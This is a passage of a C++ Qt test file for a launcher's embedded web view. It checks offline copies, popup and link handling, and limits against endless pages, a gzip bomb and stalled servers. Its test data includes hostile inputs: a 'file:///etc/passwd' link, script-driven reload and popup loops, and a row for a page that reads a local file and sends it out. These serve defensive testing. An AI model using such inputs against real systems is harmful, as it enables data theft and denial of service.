#include <QApplication>
#include <QDesktopServices>
#include <QDialog>
#include <QDir>
#include <QImage>
#include <QMouseEvent>
#include <QRegularExpression>
#include <QScopedPointer>
#include <QSignalSpy>
#include <QTimer>
#include <QWebElement>
#include <QWebFrame>

#include "core/LogWriter.h"
#include "launcher/OfflineFile.h"
#include "net/OfflineFileManager.h"
#include "platform/PlatformFonts.h"
#include "tests/support/CompressedBody.h"
#include "tests/support/LauncherStart.h"
#include "tests/support/LauncherTestMain.h"
#include "tests/support/LocalHttpServer.h"
#include "tests/support/ProcessMemory.h"
#include "tests/support/TestFiles.h"
#include "ui/CustomWebView.h"
#include "ui/PageNetworkAccess.h"
#include "ui/WebBrowserWidget.h"

// Stands in for the desktop's default browser: records every address handed to it.
class UrlRecorder : public QObject
{
    Q_OBJECT

public:
    // Kept in the order of arrival, duplicates included, so comparing the whole list also checks
    // how often an address was opened.
    QList<QUrl> opened;

public slots:
    // QDesktopServices finds this by the name given in initTestCase(), so it must stay a slot that
    // takes a single QUrl; a renamed one would still compile.
    void open(const QUrl& url) { opened.append(url); }
};

// Stands in for a user who closes every box that a page opens: records its title and accepts it.
class BoxCloser : public QObject
{
    Q_OBJECT

public:
    QStringList titles;

    BoxCloser()
    {
        connect(&timer, &QTimer::timeout, this, &BoxCloser::close);
        timer.start(20);
    }

private:
    void close()
    {
        auto* box = qobject_cast<QDialog*>(QApplication::activeModalWidget());
        if (!box || !box->isVisible())
            return;
        titles.append(box->windowTitle());
        box->accept();
    }

    QTimer timer;
};

class TestWebBrowserWidget : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void init();
    void cleanup();

    void finishedLoadIsStoredAsOfflineCopy();
    void laterLoadReplacesOfflineCopy();
    void failedLoadShowsStoredCopy();
    void errorStatusShowsStoredCopy_data();
    void errorStatusShowsStoredCopy();
    void emptyPageKeepsOfflineCopy_data();
    void emptyPageKeepsOfflineCopy();
    void failedLoadWithoutCopyStoresNothing();
    void givesUpOnEndlessPage_data();
    void givesUpOnEndlessPage();
    void linkClickDoesNotNavigate();
    void userClickMovesOnlyToClickedLink_data();
    void userClickMovesOnlyToClickedLink();
    void scriptClicksAddNoCopies_data();
    void scriptClicksAddNoCopies();
    void newWindowOpensOnlyWebLinksInBrowser_data();
    void newWindowOpensOnlyWebLinksInBrowser();
    void newWindowWithoutLinkOpensNothing();
    void windowRequestsOpenOnlyAfterPress_data();
    void windowRequestsOpenOnlyAfterPress();
    void pressHoldsOnlyForRequestAtOnce();
    void containsHostilePage_data();
    void containsHostilePage();

private:
    CustomWebView* view() const;
    QWebFrame* frame() const;
    // Loads the address and waits for the loads that it causes to finish.
    void loadAndWait(const QString& url, int finishedLoads = 1);
    void pressOn(const QString& selector);
    QPoint centreOf(const QString& selector) const;
    // The number the page's script counts up in its title; 0 before it has begun.
    int pageCount() const;
    QString shownMarker() const;
    // Lays out what the hostile page of that kind needs: its routes, the files it reaches for and
    // the copy stored for its address.
    void prepareHostile(int kind, const QString& url);

    // Declared before the widget, so it is destroyed after it and outlives any page still loading.
    LocalHttpServer server;
    UrlRecorder browser;
    // Held by pointer so that a test can drop or replace the widget midway, as the offline and
    // script click tests do.
    QScopedPointer<WebBrowserWidget> widget;
};

namespace {
// Includes schemes that must not be opened: with a recorder registered for them, a wrong opening
// shows up in browser.opened instead of starting a program on the machine that runs the tests.
const QStringList RecordedSchemes { QStringLiteral("http"), QStringLiteral("https"),
    QStringLiteral("file"), QStringLiteral("zarmot") };

QByteArray page(const QString& marker, const QString& body = QString())
{
    // The marker lands in both the title and the paragraph. Passing both strings to one arg() call
    // fills them in a single pass, so a percent sign followed by a digit inside the body is not
    // taken for a placeholder.
    return QStringLiteral("<html><head><title>%1</title></head><body><p id=\"marker\">%1</p>%2"
                          "</body></html>")
        .arg(marker, body)
        .toUtf8();
}

QByteArray pageWithLink(const QString& href)
{
    // Both blocks have a fixed height, so each has a centre that can be pressed: one on the link,
    // the other surely off it. The href goes into the attribute as it is and must not contain a
    // double quote.
    return page(QStringLiteral("links"),
        QStringLiteral("<a id=\"link\" href=\"%1\" style=\"display:block;width:200px;"
                       "height:40px\">the link</a><div id=\"empty\" style=\"height:40px\"></div>")
            .arg(href));
}

QString copyOf(const QString& url)
{
    return OfflineFile::restoreOfflineFile(testLauncher(), url);
}

QStringList copyFiles()
{
    // Looks at the data folder itself, not at its subfolders. The folder keeps its files between
    // tests, so only a difference between two calls tells anything.
    return QDir(testLauncher()->getLauncherDataFolder())
        .entryList({ QStringLiteral("*.html") }, QDir::Files);
}

// 1,099,511,627,776 bytes, far more than a test could receive in its time. The 64-bit constant is
// needed because a plain int cannot be shifted by 40.
const qint64 Endless = Q_INT64_C(1) << 40;

// What a script or another program can send the view: a press and a release that the window
// system never delivered.
void sendClick(QWidget* view, const QPoint& at)
{
    // sendEvent() delivers at once and leaves the event marked as not spontaneous, which is what
    // sets this click apart from the one pressOn() makes.
    QMouseEvent press(QEvent::MouseButtonPress, at, Qt::LeftButton, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(view, &press);
    // The fourth argument is the state of the buttons after the event, so it names the left button
    // for the press and none for the release.
    QMouseEvent release(
        QEvent::MouseButtonRelease, at, Qt::LeftButton, Qt::NoButton, Qt::NoModifier);
    QApplication::sendEvent(view, &release);
}

enum Press { NoPress, UserPress, SentPress };
enum Hostile {
    LocalFileLeak,
    FilePictureAndFifo,
    PictureOverLimit,
    NavigationLoop,
    SynchronousRequest,
    BoxLoop,
    WebSocketStream,
    ScriptBuiltDocument,
    CompressedPage,
    UndecodablePage,
    LongAddress,
    FetchAfterLoad,
    EndlessScript,
    EndlessAfterTimers,
    EndlessClickHandler,
};

const QString HostilePath = QStringLiteral("/hostile.htm");
const QByteArray GoodCopy = page(QStringLiteral("good copy"));
// A picture of a size that no broken picture has.
const QSize PlantedPictureSize(97, 31);
// Long enough for a loop of loads to show, and for an EventSource to reconnect (after 3 s).
const int Settling = 4000;
const QString StoppedScript = QStringLiteral("PageScriptWatchdog: Stopped a page script");
const QString EndlessFunction
    = QStringLiteral("<script>function endless() { for (;;) {} }</script>");

QString markerOf(const QString& html)
{
    static const QRegularExpression marker(QStringLiteral("<p id=\"marker\">([^<]*)</p>"));
    return marker.match(html).captured(1);
}

QString homeFile(const QString& name)
{
    return testHome().path() + QLatin1Char('/') + name;
}

// Whether the event loop turns within that time, as it must for the window to answer a click.
bool answersWithin(int milliseconds)
{
    bool answered = false;
    QTimer::singleShot(0, [&answered] { answered = true; });
    return QTest::qWaitFor([&answered] { return answered; }, milliseconds);
}
enum BadServer { EndlessPage, EndlessPicture, GzipBomb, StalledPage, DrippingPage, SilentServer };
} // namespace

void TestWebBrowserWidget::initTestCase()
{
    PlatformFonts::substituteWindowsFamilies();
    // Has to come before the launcher is initialised, because the update document below is built
    // from addresses on this server.
    QVERIFY(server.start());
    QVERIFY(LauncherStart::initialize(testHome(), server,
        LauncherStart::updateDocument(QStringLiteral("1.0.0.1"), server.url("/news.htm"),
            QStringLiteral("1.0.0.1"), server.url("/howto.htm"))));
    // The handlers apply to the whole process: from here on, QDesktopServices::openUrl() with one
    // of these schemes calls browser.open().
    for (const QString& scheme : RecordedSchemes)
        QDesktopServices::setUrlHandler(scheme, &browser, "open");
}

void TestWebBrowserWidget::init()
{
    // A test may have stopped the server. It comes back on the same port, so the addresses the
    // launcher was given at the start remain right.
    if (!server.isListening())
        QVERIFY(server.start(server.port()));
    browser.opened.clear();
    widget.reset(new WebBrowserWidget);
    widget->setLauncher(testLauncher());
    widget->resize(640, 480);
    widget->show();
    // The click tests need a window that is really on screen and laid out, as they press at
    // positions taken from the page's geometry.
    QVERIFY(QTest::qWaitForWindowExposed(widget.data()));
}

void TestWebBrowserWidget::cleanup()
{
    // The widget goes first, so that no page still loading or reloading asks for a route that has
    // just been removed.
    widget.reset();
    server.clearRoutes();
}

CustomWebView* TestWebBrowserWidget::view() const
{
    // Looked up anew on each call because tests replace the widget; a pointer kept from earlier
    // would dangle.
    return widget->findChild<CustomWebView*>(QStringLiteral("webView"));
}

QWebFrame* TestWebBrowserWidget::frame() const
{
    return view()->page()->mainFrame();
}

void TestWebBrowserWidget::loadAndWait(const QString& url, int finishedLoads)
{
    // Connected before the load starts, so that a load that finishes quickly is counted too.
    QSignalSpy finished(view(), SIGNAL(loadFinished(bool)));
    widget->load(url);
    // Waits while events are processed until the count is exactly the one expected. Callers pass 2
    // when a failed load is followed by a second one for the contents shown in its place. A
    // timeout marks the test as failed but returns only from this helper.
    QTRY_COMPARE_WITH_TIMEOUT(finished.count(), finishedLoads, 20000);
}

// QTest hands its mouse events to the view as the window system does (spontaneous), so they stand
// for the user's; tst_launcherprogram clicks the program's view through X itself.
void TestWebBrowserWidget::pressOn(const QString& selector)
{
    const QPoint position = centreOf(selector);
    // A selector without a match yields an empty rectangle from 0 to -1, whose centre rounds to
    // the point 0,0. That counts as null, so a missing element fails here instead of being clicked
    // in the corner.
    QVERIFY(!position.isNull());
    QTest::mouseClick(view(), Qt::LeftButton, Qt::NoModifier, position);
}

QPoint TestWebBrowserWidget::centreOf(const QString& selector) const
{
    return frame()->findFirstElement(selector).geometry().center();
}

int TestWebBrowserWidget::pageCount() const
{
    // A title that is not a number, such as the "opener" the page starts with, converts to 0.
    return frame()->title().toInt();
}

QString TestWebBrowserWidget::shownMarker() const
{
    return frame()->findFirstElement(QStringLiteral("#marker")).toPlainText();
}

void TestWebBrowserWidget::finishedLoadIsStoredAsOfflineCopy()
{
    server.serve(QStringLiteral("/news.htm"), 200, page(QStringLiteral("first news")),
        "text/html; charset=utf-8");
    // The route is registered without the query, while the copy is looked up and logged under the
    // full address with it.
    const QString url = server.url(QStringLiteral("/news.htm?t=pe1"));
    const LauncherLog log;
    loadAndWait(url);
    QCOMPARE(frame()->findFirstElement(QStringLiteral("#marker")).toPlainText(),
        QStringLiteral("first news"));
    // The copy is the markup as the engine holds it after parsing, which need not equal the bytes
    // the server sent.
    QCOMPARE(copyOf(url), frame()->toHtml());
    QVERIFY(log.newText().contains(
        QStringLiteral("WebBrowserWidget::loadFinished: HTML loaded: [%1]\n").arg(url)));
}

void TestWebBrowserWidget::laterLoadReplacesOfflineCopy()
{
    const QString url = server.url(QStringLiteral("/replaced.htm"));
    server.serve(QStringLiteral("/replaced.htm"), 200, page(QStringLiteral("old")), "text/html");
    loadAndWait(url);
    server.serve(QStringLiteral("/replaced.htm"), 200, page(QStringLiteral("new")), "text/html");
    loadAndWait(url);
    QVERIFY(copyOf(url).contains(QStringLiteral("<p id=\"marker\">new</p>")));
    // Matches the title as well as the paragraph, so no trace of the old page may remain in
    // either.
    QVERIFY(!copyOf(url).contains(QStringLiteral(">old<")));
}

void TestWebBrowserWidget::failedLoadShowsStoredCopy()
{
    const QString url = server.url(QStringLiteral("/offline.htm"));
    server.serve(
        QStringLiteral("/offline.htm"), 200, page(QStringLiteral("kept news")), "text/html");
    loadAndWait(url);
    const QString stored = copyOf(url);

    server.stop();
    // A new widget has never shown this page, so the news found below can only come from the
    // stored copy.
    widget.reset(new WebBrowserWidget);
    widget->setLauncher(testLauncher());
    const LauncherLog sinceLoad;
    // The failed load, then the copy shown in its place.
    loadAndWait(url, 2);
    QCOMPARE(frame()->findFirstElement(QStringLiteral("#marker")).toPlainText(),
        QStringLiteral("kept news"));
    // Showing the copy is itself a finished load, and it must not change what is stored.
    QCOMPARE(copyOf(url), stored);
    const QString log = sinceLoad.newText();
    const int failed = log.indexOf(
        QStringLiteral("WebBrowserWidget::loadFinished: Failed to load HTML: [%1]\n").arg(url));
    const int restored
        = log.indexOf(QStringLiteral("OfflineFile::restoreOfflineFile: Contents is read from "
                                     "offline file: URL[%1]")
                          .arg(url));
    const int shown = log.indexOf(
        QStringLiteral("WebBrowserWidget::loadFinished: HTML loaded: [%1]\n").arg(url));
    // indexOf() gives -1 for a missing line. With the first position at least 0 and each one
    // greater than the last, all three lines are present and in this order; otherwise the whole
    // log is printed.
    QVERIFY2(failed >= 0 && failed < restored && restored < shown, qPrintable(log));
}

void TestWebBrowserWidget::errorStatusShowsStoredCopy_data()
{
    QTest::addColumn<int>("status");
    QTest::newRow("not found") << 404;
    QTest::newRow("server error") << 500;
}

void TestWebBrowserWidget::errorStatusShowsStoredCopy()
{
    QFETCH(int, status);
    const QString url = server.url(QStringLiteral("/status.htm"));
    server.serve(
        QStringLiteral("/status.htm"), 200, page(QStringLiteral("good page")), "text/html");
    loadAndWait(url);
    const QString stored = copyOf(url);
    server.serve(
        QStringLiteral("/status.htm"), status, page(QStringLiteral("error page")), "text/html");
    const LauncherLog log;
    // The server does answer here, with a page of its own, yet the status makes it a failed load:
    // one finish for the error page and one for the copy that replaces it.
    loadAndWait(url, 2);
    QCOMPARE(frame()->findFirstElement(QStringLiteral("#marker")).toPlainText(),
        QStringLiteral("good page"));
    QCOMPARE(copyOf(url), stored);
    QVERIFY(log.newText().contains(
        QStringLiteral("WebBrowserWidget::loadFinished: Failed to load HTML: [%1]\n").arg(url)));
}

void TestWebBrowserWidget::emptyPageKeepsOfflineCopy_data()
{
    QTest::addColumn<QByteArray>("body");

    QTest::newRow("empty reply") << QByteArray();
    QTest::newRow("blank reply") << QByteArray(" \n ");
    QTest::newRow("empty document") << QByteArray("<html><head></head><body></body></html>");
}

void TestWebBrowserWidget::emptyPageKeepsOfflineCopy()
{
    QFETCH(QByteArray, body);
    const QString url = server.url(QStringLiteral("/emptied.htm"));
    server.serve(QStringLiteral("/emptied.htm"), 200, page(QStringLiteral("full")), "text/html");
    loadAndWait(url);
    const QString stored = copyOf(url);
    // Makes sure there is something to lose; without it, the comparison below would also pass if
    // nothing had been stored at all.
    QVERIFY(stored.contains(QStringLiteral(">full<")));

    server.serve(QStringLiteral("/emptied.htm"), 200, body, "text/html");
    const LauncherLog log;
    // An empty page counts as a successful load, so there is one finish and no copy is shown in
    // its place; only the storing is skipped.
    loadAndWait(url);
    QCOMPARE(copyOf(url), stored);
    QVERIFY(log.newText().contains(
        QStringLiteral("WebBrowserWidget::loadFinished: Kept the offline copy: empty page: [%1]\n")
            .arg(url)));
}

void TestWebBrowserWidget::failedLoadWithoutCopyStoresNothing()
{
    const QString url = server.url(QStringLiteral("/never-loaded.htm"));
    server.stop();
    // Two loads finish even without a copy: the failed one, then the empty contents put in its
    // place.
    loadAndWait(url, 2);
    QCOMPARE(frame()->toPlainText(), QString());
    // Serial number 0 stands for an address without an entry; scriptClicksAddNoCopies() expects a
    // number above 0 for one that has a copy.
    QCOMPARE(OfflineFile::getOfflineFileInfo(testLauncher(), url).getSerialNo(), 0);
}

void TestWebBrowserWidget::givesUpOnEndlessPage_data()
{
    QTest::addColumn<int>("badServer");
    QTest::addColumn<int>("deadline");
    QTest::addColumn<QString>("reason");

    // Built from the widget's own limit, so the expected text follows when the limit changes.
    const QString tooLarge = QStringLiteral("Page larger than the limit of %1 bytes")
                                 .arg(PageNetworkAccess::MaximumPageSize);
    // The size limit alone, however slowly a sanitizer build takes the page in.
    const int unbounded = 3600 * 1000;
    // The hour allowed as the deadline is longer than the 240 seconds the test waits, so the
    // deadline cannot be what ends these loads.
    QTest::newRow("endless page") << int(EndlessPage) << unbounded << tooLarge;
    // The page itself is small and complete, but what it pulls in counts towards the same limit.
    QTest::newRow("endless picture") << int(EndlessPicture) << unbounded << tooLarge;
    // 8 MB that would inflate to 8 GB: inflated a piece at a time, and given up at the limit.
    QTest::newRow("gzip bomb") << int(GzipBomb) << unbounded << tooLarge;
    // The 2 s in this text is the 2000 ms deadline of the rows below; the two have to change
    // together.
    const QString late = QStringLiteral("Page not loaded within 2 s");
    QTest::newRow("stalled page") << int(StalledPage) << 2000 << late;
    QTest::newRow("dripping page") << int(DrippingPage) << 2000 << late;
    QTest::newRow("server that never answers") << int(SilentServer) << 2000 << late;
}

void TestWebBrowserWidget::givesUpOnEndlessPage()
{
    QFETCH(int, badServer);
    QFETCH(int, deadline);
    QFETCH(QString, reason);
    const QString path = QStringLiteral("/endless.htm");
    const QString url = server.url(path);
    server.serve(path, 200, page(QStringLiteral("good page")), "text/html");
    loadAndWait(url);
    const QString stored = copyOf(url);

    const QByteArray badPage = page(QStringLiteral("bad page"), QString(200, QLatin1Char('.')));
    switch (badServer) {
    case EndlessPage:
        server.serveGenerated(path, Endless, LocalHttpServer::endlessNews, "text/html");
        break;
    case EndlessPicture:
        server.serve(path, 200,
            page(QStringLiteral("bad page"), QStringLiteral("<img src=\"/endless.png\">")),
            "text/html");
        server.serveGenerated(QStringLiteral("/endless.png"), Endless);
        break;
    case GzipBomb:
        server.serveEncoded(
            path, CompressedBody::zeros(8000, CompressedBody::Framing::Gzip), "gzip", "text/html");
        break;
    case StalledPage:
        server.serveStalled(path, badPage, 40, "text/html");
        break;
    case DrippingPage:
        server.serveSlowly(path, badPage, 4, 200, "text/html");
        break;
    case SilentServer:
        server.serveNeverAnswered(path);
        break;
    }
    qobject_cast<PageNetworkAccess*>(view()->page()->networkAccessManager())
        ->setLoadDeadline(deadline);
    const LauncherLog log;
    const qint64 memory = ProcessMemory::startRise();
    QSignalSpy finished(view(), SIGNAL(loadFinished(bool)));
    widget->load(url);
    // The load given up, then the copy shown in its place.
    QTRY_COMPARE_WITH_TIMEOUT(finished.count(), 2, 240000);

    QCOMPARE(frame()->findFirstElement(QStringLiteral("#marker")).toPlainText(),
        QStringLiteral("good page"));
    QCOMPARE(copyOf(url), stored);
    const QString text = log.newText();
    const int givenUp = text.indexOf(
        QStringLiteral("WebBrowserWidget::pageGivenUp: %1: [%2]\n").arg(reason, url));
    const int failed = text.indexOf(
        QStringLiteral("WebBrowserWidget::loadFinished: Failed to load HTML: [%1]\n").arg(url));
    const int restored
        = text.indexOf(QStringLiteral("OfflineFile::restoreOfflineFile: Contents is read from "
                                      "offline file: URL[%1]")
                           .arg(url));
    QVERIFY2(givenUp >= 0 && givenUp < failed && failed < restored, qPrintable(text));
    const QString rise = ProcessMemory::riseBeyond(memory, 512 * 1024);
    QVERIFY2(rise.isEmpty(), qPrintable(rise));
}

void TestWebBrowserWidget::linkClickDoesNotNavigate()
{
    server.serve(
        QStringLiteral("/links.htm"), 200, pageWithLink(QStringLiteral("/other.htm")), "text/html");
    server.serve(QStringLiteral("/other.htm"), 200, page(QStringLiteral("other")), "text/html");
    const QString url = server.url(QStringLiteral("/links.htm"));
    loadAndWait(url);
    const LauncherLog log;
    // Created after the page has loaded, so only a load caused by the click would be counted.
    QSignalSpy started(view(), SIGNAL(loadStarted()));
    pressOn(QStringLiteral("#link"));
    const QString line = QStringLiteral("WebBrowserWidget::linkClicked: %1\n")
                             .arg(server.url(QStringLiteral("/other.htm")));
    QTRY_VERIFY(log.newText().contains(line));
    // The log line alone does not rule out a navigation that starts a little later, so events run
    // for another 200 ms before the checks that nothing happened.
    QTest::qWait(200);
    QCOMPARE(started.count(), 0);
    QCOMPARE(frame()->url(), QUrl(url));
    QCOMPARE(frame()->findFirstElement(QStringLiteral("#marker")).toPlainText(),
        QStringLiteral("links"));
    QCOMPARE(server.requestCount(QStringLiteral("/other.htm")), 0);
    // A plain click is only noted by the widget; it does not reach the desktop's browser either.
    QVERIFY(browser.opened.isEmpty());
}

void TestWebBrowserWidget::userClickMovesOnlyToClickedLink_data()
{
    QTest::addColumn<int>("press");
    QTest::addColumn<bool>("moved");

    QTest::newRow("the user's click") << int(UserPress) << true;
    QTest::newRow("a click sent by code") << int(SentPress) << false;
}

// The link's own handler clicks another link while the user's click is handled: only the link
// under the click names the address to keep the page under.
void TestWebBrowserWidget::userClickMovesOnlyToClickedLink()
{
    QFETCH(int, press);
    QFETCH(bool, moved);
    server.serve(QStringLiteral("/two-links.htm"), 200,
        page(QStringLiteral("two links"),
            QStringLiteral("<a id=\"link\" href=\"/first.htm\" style=\"display:block;height:40px\" "
                           "onclick=\"document.getElementById('other').click()\">first</a>"
                           "<a id=\"other\" href=\"/second.htm\">second</a>")),
        "text/html");
    loadAndWait(server.url(QStringLiteral("/two-links.htm")));
    const LauncherLog log;
    if (press == UserPress)
        pressOn(QStringLiteral("#link"));
    else
        sendClick(view(), centreOf(QStringLiteral("#link")));
    // The engine follows a click while it handles the release, so the log is complete here.
    const QStringList clicked
        = log.newLines().filter(QStringLiteral("WebBrowserWidget::linkClicked: "));
    // Exactly one line is expected for the user's click. Comparing whole lists makes an extra line
    // for /second.htm fail just as a missing one for /first.htm does.
    const QStringList expected = moved
        ? QStringList { QStringLiteral("WebBrowserWidget::linkClicked: %1")
                            .arg(server.url(QStringLiteral("/first.htm"))) }
        : QStringList();
    QCOMPARE(clicked, expected);
}

void TestWebBrowserWidget::scriptClicksAddNoCopies_data()
{
    QTest::addColumn<QString>("click");

    QTest::newRow("click()") << QStringLiteral("link.click();");
    const QString dispatch = QStringLiteral(
        "['%1'].forEach(function (type) { var event = document.createEvent('MouseEvents'); "
        "event.initMouseEvent(type, true, true, window, 1, 20, 20, 20, 20, false, false, false, "
        "false, 0, null); link.dispatchEvent(event); });");
    QTest::newRow("click event") << dispatch.arg(QStringLiteral("click"));
    // The text closes and reopens the quotes around the placeholder, so the script's list becomes
    // three entries: mousedown, mouseup and click.
    QTest::newRow("press, release and click events")
        << dispatch.arg(QStringLiteral("mousedown', 'mouseup', 'click"));
}

// A script that clicks a link with a new address and reloads the page, over and over.
void TestWebBrowserWidget::scriptClicksAddNoCopies()
{
    QFETCH(QString, click);
    const QString path = QStringLiteral("/clicker.htm");
    // An address of its own for each case, so that each gets its first copy.
    const QString url = server.url(path) + QStringLiteral("?case=")
        + QString::fromLatin1(QUrl::toPercentEncoding(QTest::currentDataTag()));
    // The rows share one path and requests are counted by path, so the count must start from zero
    // for the wait below to mean anything.
    server.clearRequests();
    // The link gets a new random address on every load. If script clicks were followed, each round
    // would add an entry and a file of its own, and the counts at the end would show it.
    server.serve(path, 200,
        page(QStringLiteral("clicker"),
            QStringLiteral("<a id=\"link\" href=\"/start.htm\">the link</a><script>"
                           "var link = document.getElementById('link');"
                           "link.href = '/copy-' + Math.random() + '.htm';%1"
                           "setTimeout(function () { location.reload(); }, 10);</script>")
                .arg(click)),
        "text/html");
    // Earlier tests have left entries and files behind, so only the increase from here on is
    // checked.
    const int entries = testLauncher()->getOfflineFileManager()->getEntries().size();
    const int files = copyFiles().size();
    const LauncherLog log;
    // loadAndWait() does not fit, as the page keeps reloading and the number of finished loads
    // never settles.
    widget->load(url);
    // Twenty requests are the first load and 19 reloads, enough for repeated clicks to leave their
    // mark.
    QTRY_VERIFY_WITH_TIMEOUT(server.requestCount(path) >= 20, 120000);
    // Ends the reloading, so that the counts below no longer change while they are compared.
    widget.reset();

    // The page's own address gets its copy, the addresses that the script clicked none.
    QCOMPARE(testLauncher()->getOfflineFileManager()->getEntries().size(), entries + 1);
    QVERIFY(OfflineFile::getOfflineFileInfo(testLauncher(), url).getSerialNo() > 0);
    QCOMPARE(copyFiles().size(), files + 1);
    QVERIFY(!log.newText().contains(QStringLiteral("WebBrowserWidget::linkClicked")));
}

void TestWebBrowserWidget::newWindowOpensOnlyWebLinksInBrowser_data()
{
    QTest::addColumn<QString>("href");
    QTest::addColumn<bool>("opened");

    QTest::newRow("http") << "http://www.maker.test/news/1.htm" << true;
    QTest::newRow("https") << "https://www.maker.test/news/2.htm" << true;
    QTest::newRow("file") << "file:///etc/passwd" << false;
    QTest::newRow("custom scheme") << "zarmot://install?version=9" << false;
    // No recorder is registered for this scheme, so the row rests on the log line that says the
    // link was ignored.
    QTest::newRow("script") << "javascript:void(0)" << false;
}

void TestWebBrowserWidget::newWindowOpensOnlyWebLinksInBrowser()
{
    QFETCH(QString, href);
    QFETCH(bool, opened);
    server.serve(QStringLiteral("/popup.htm"), 200, pageWithLink(href), "text/html");
    loadAndWait(server.url(QStringLiteral("/popup.htm")));
    const int windows = QApplication::topLevelWidgets().size();
    pressOn(QStringLiteral("#link"));
    // Created after the press, so it holds only what the request for a window causes.
    const LauncherLog log;
    // The script names another address: what opens is the link under the last press.
    frame()->evaluateJavaScript(
        QStringLiteral("window.open('%1')").arg(server.url(QStringLiteral("/elsewhere.htm"))));
    QCOMPARE(browser.opened, opened ? QList<QUrl> { QUrl(href) } : QList<QUrl>());
    const QString ignored = QStringLiteral(
        "CustomWebView::createWindow: Ignored a link that is not http or https: %1\n")
                                .arg(QUrl(href).toString());
    // Checked both ways: the line must appear for a refused link and must be absent for a web
    // link.
    QCOMPARE(log.newText().contains(ignored), !opened);
    // Whether or not the link is opened, the request must not leave a new window of the program's
    // own behind.
    QCOMPARE(QApplication::topLevelWidgets().size(), windows);
    QCOMPARE(server.requestCount(QStringLiteral("/elsewhere.htm")), 0);
}

void TestWebBrowserWidget::newWindowWithoutLinkOpensNothing()
{
    server.serve(QStringLiteral("/popup.htm"), 200, pageWithLink(QStringLiteral("http://x.test/")),
        "text/html");
    loadAndWait(server.url(QStringLiteral("/popup.htm")));
    // A real press by the user, but on the block without a link, so there is no address to open.
    pressOn(QStringLiteral("#empty"));
    const LauncherLog log;
    // Uses the very address of the page's link, so an opening would be noticed whether it took the
    // address from the script or from the link.
    frame()->evaluateJavaScript(QStringLiteral("window.open('http://x.test/')"));
    QVERIFY(browser.opened.isEmpty());
    QVERIFY(!log.newText().contains(QStringLiteral("CustomWebView::createWindow")));
}

void TestWebBrowserWidget::windowRequestsOpenOnlyAfterPress_data()
{
    QTest::addColumn<int>("press");
    QTest::addColumn<bool>("opened");

    QTest::newRow("no press") << int(NoPress) << false;
    QTest::newRow("the user's press") << int(UserPress) << true;
    QTest::newRow("a press sent by code") << int(SentPress) << false;
}

// A link over the whole view and a script that asks for a window again and again: a press opens
// the link once, for the first request after it, and nothing opens without one.
void TestWebBrowserWidget::windowRequestsOpenOnlyAfterPress()
{
    QFETCH(int, press);
    QFETCH(bool, opened);
    const QString href = QStringLiteral("http://www.maker.test/news/full.htm");
    server.serve(QStringLiteral("/opener.htm"), 200,
        page(QStringLiteral("opener"),
            QStringLiteral(
                "<a id=\"link\" href=\"%1\" style=\"position:fixed;left:0;top:0;"
                "width:100%;height:100%\">the link</a><script>var count = 0; setInterval("
                "function () { document.title = ++count; window.open('%2'); }, 20);"
                "</script>")
                .arg(href, server.url(QStringLiteral("/elsewhere.htm")))),
        "text/html");
    loadAndWait(server.url(QStringLiteral("/opener.htm")));
    QTRY_VERIFY(pageCount() >= 5);
    if (press == UserPress)
        pressOn(QStringLiteral("#link"));
    else if (press == SentPress)
        sendClick(view(), centreOf(QStringLiteral("#link")));
    const int pressedAt = pageCount();
    QTRY_VERIFY(pageCount() >= pressedAt + 20);

    QCOMPARE(browser.opened, opened ? QList<QUrl> { QUrl(href) } : QList<QUrl>());
    QCOMPARE(server.requestCount(QStringLiteral("/elsewhere.htm")), 0);
}

// After a press, the page may ask for its window at once; asked for later, nothing opens, and the
// next press opens its link again.
void TestWebBrowserWidget::pressHoldsOnlyForRequestAtOnce()
{
    const QString href = QStringLiteral("http://www.maker.test/news/late.htm");
    server.serve(QStringLiteral("/late.htm"), 200, pageWithLink(href), "text/html");
    loadAndWait(server.url(QStringLiteral("/late.htm")));
    const QString open = QStringLiteral("window.open('%1')").arg(href);
    pressOn(QStringLiteral("#link"));
    QTest::qWait(CustomWebView::PressHoldsWindowFor + 500);
    frame()->evaluateJavaScript(open);
    QVERIFY(browser.opened.isEmpty());
    pressOn(QStringLiteral("#link"));
    frame()->evaluateJavaScript(open);
    QCOMPARE(browser.opened, QList<QUrl> { QUrl(href) });
}

void TestWebBrowserWidget::containsHostilePage_data()
{
    QTest::addColumn<int>("kind");
    // A log line that must come, once everything that the page set off has happened.
    QTest::addColumn<QString>("awaited");
    // What the view then shows, and what the copy of the page's address holds.
    QTest::addColumn<QString>("shown");
    QTest::addColumn<QString>("stored");
    // A path that must never be asked for, and one that may be asked for once.
    QTest::addColumn<QString>("quietPath");
    QTest::addColumn<QString>("oncePath");

    const QString restored = QStringLiteral("Contents is read from offline file");
    const QString loaded = QStringLiteral("WebBrowserWidget::loadFinished: HTML loaded");
    const QString built = QStringLiteral("Kept the offline copy: page larger than the limit of %1 "
                                         "bytes")
                              .arg(PageNetworkAccess::MaximumPageSize);
    const QString emptied = QStringLiteral("Kept the offline copy: empty page");
    const QString good = QStringLiteral("good copy");
    const QString none;
    // The stored copies of the first three are shown in place of a page that the server answers
    // with 500.
    QTest::newRow("local file read and sent out") << int(LocalFileLeak) << restored << "leaky copy"
                                                  << "leaky copy"
                                                  << "/leak" << none;
    QTest::newRow("file picture and FIFO in a copy")
        << int(FilePictureAndFifo) << restored << "pictures"
        << "pictures" << none << none;
    QTest::newRow("picture over the limit in a copy")
        << int(PictureOverLimit) << restored << "picture"
        << "picture" << none << "/endless.png";
    // The live pages replace the good copy that is stored first, unless they fail.
    QTest::newRow("navigation loop") << int(NavigationLoop) << restored << "loop"
                                     << "loop" << none << none;
    QTest::newRow("synchronous request") << int(SynchronousRequest) << loaded << "refused"
                                         << "refused"
                                         << "/sync" << none;
    QTest::newRow("box loop") << int(BoxLoop) << loaded << "typed null"
                              << "typed null" << none << none;
    QTest::newRow("WebSocket") << int(WebSocketStream) << loaded << "no socket"
                               << "no socket"
                               << "/socket" << none;
    QTest::newRow("script-built document")
        << int(ScriptBuiltDocument) << built << "built" << good << none << none;
    QTest::newRow("compressed page") << int(CompressedPage) << loaded << "compressed"
                                     << "compressed" << none << none;
    QTest::newRow("page in an unknown encoding")
        << int(UndecodablePage) << restored << good << good << none << none;
    // A click on the link moves the page's address; the page then fetches past the limit.
    QTest::newRow("a long address")
        << int(LongAddress) << emptied << none << "long link" << none << "/endless.png";
    QTest::newRow("fetch past the limit after the load")
        << int(FetchAfterLoad) << restored << "events"
        << "events" << none << "/events";
